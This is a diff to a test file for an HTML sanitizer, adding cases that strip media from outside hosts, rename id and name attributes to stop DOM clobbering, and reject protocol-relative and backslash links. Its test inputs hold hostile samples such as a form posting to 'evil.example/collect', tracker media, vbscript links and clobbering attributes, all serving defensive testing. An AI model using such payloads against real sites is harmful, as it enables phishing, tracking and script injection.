@@ -1,5 +1,13 @@
-import { describe, expect, it } from 'vitest';
+import { beforeEach, describe, expect, it } from 'vitest';
 import { sanitizeHtml } from '@/ui/html/sanitizeHtml';
+import { ORG_ORIGIN, resetSession, signIn, startMswServer } from '@/test/msw';
+
+startMswServer();
+
+beforeEach(async () => {
+  await resetSession();
+  await signIn();
+});
 
 const EMOJI = '<img class="emojione" alt="😄" title=":smile:" src="/assets/emojis/1f604.png?v=2.2.7">';
 
@@ -15,7 +23,7 @@ describe('sanitizeHtml', () => {
     [
       'a form posing as the app',
       '<form action="https://evil.example/collect"><input name="q"></form>x',
-      '<input name="q">x',
+      '<input name="user-content-q">x',
     ],
     ['a style element and attribute', '<style>body{display:none}</style><p style="color:red">x</p>', '<p>x</p>'],
     ['an image from another host', `<img src="https://tracker.example/p.png">x`, 'x'],
@@ -67,6 +75,65 @@ describe('sanitizeHtml', () => {
     ['vbscript', 'vbscript:msgbox(1)'],
   ])('drops links of the %s scheme', (_name, href) => {
     expect(sanitizeHtml(`<a href="${href}">x</a>`)).toBe('<a>x</a>');
+  });
+
+  it.each([
+    ['a video of another host', '<video src="https://tracker.example/v.mp4"></video>x', 'x'],
+    ['an audio of another host', '<audio src="https://tracker.example/a.mp3" controls=""></audio>x', 'x'],
+    [
+      'a source of another host',
+      `<video controls=""><source src="https://tracker.example/v.mp4"><source src="${ORG_ORIGIN}/media/v.webm"></video>`,
+      `<video controls=""><source src="${ORG_ORIGIN}/media/v.webm"></video>`,
+    ],
+    ['a track of another host', `<video><track src="https://tracker.example/t.vtt"></video>`, '<video></video>'],
+    ['a video from a data address', '<video src="data:video/mp4;base64,AAAA"></video>x', 'x'],
+    // the address itself is refused, so nothing is left to load
+    ['a protocol-relative video', '<video src="//tracker.example/v.mp4"></video>x', '<video></video>x'],
+    ['a video behind backslashes', '<video src="https:\\\\tracker.example/v.mp4"></video>x', 'x'],
+    ['a video relative to the app', '<video src="/media/v.mp4"></video>x', 'x'],
+  ])('drops %s, whose loading would tell its author who read the text', (_name, html, expected) => {
+    expect(sanitizeHtml(html)).toBe(expected);
+  });
+
+  it.each([
+    ['a video', `<video src="${ORG_ORIGIN}/media/v.mp4" controls=""></video>`],
+    ['an audio', `<audio src="${ORG_ORIGIN}/media/a.mp3"></audio>`],
+    [
+      'a video with sources and a track',
+      `<video><source src="${ORG_ORIGIN}/m/v.mp4"><track src="${ORG_ORIGIN}/m/t.vtt"></video>`,
+    ],
+  ])("keeps %s of the organisation's own host", (_name, html) => {
+    expect(sanitizeHtml(html)).toBe(html);
+  });
+
+  it('drops every loading media element while nobody is signed in', async () => {
+    await resetSession();
+    expect(sanitizeHtml(`<video src="${ORG_ORIGIN}/media/v.mp4"></video>x`)).toBe('x');
+  });
+
+  it.each([
+    ['an id', '<a id="config" href="/x">x</a>', '<a href="/x" id="user-content-config">x</a>'],
+    [
+      'a name',
+      '<img class="emojione" name="cookie" src="/assets/emojis/1f604.png">',
+      '<img class="emojione" src="/assets/emojis/1f604.png" name="user-content-cookie">',
+    ],
+  ])('keeps %s from standing for a global of the page', (_name, html, expected) => {
+    expect(sanitizeHtml(html)).toBe(expected);
+    const host = document.createElement('div');
+    host.innerHTML = sanitizeHtml(html);
+    document.body.append(host);
+    expect(Object.hasOwn(window, 'config') || Object.hasOwn(window, 'cookie')).toBe(false);
+    expect(typeof document.cookie).toBe('string');
+    host.remove();
+  });
+
+  it.each([
+    ['a protocol-relative link', '<a href="//evil.example/x">x</a>'],
+    ['a link starting with a backslash', '<a href="\\\\evil.example/x">x</a>'],
+    ['a link mixing a slash and a backslash', '<a href="/\\evil.example/x">x</a>'],
+  ])('treats %s as an outside address of no allowed scheme', (_name, html) => {
+    expect(sanitizeHtml(html)).toBe('<a>x</a>');
   });
 });
 
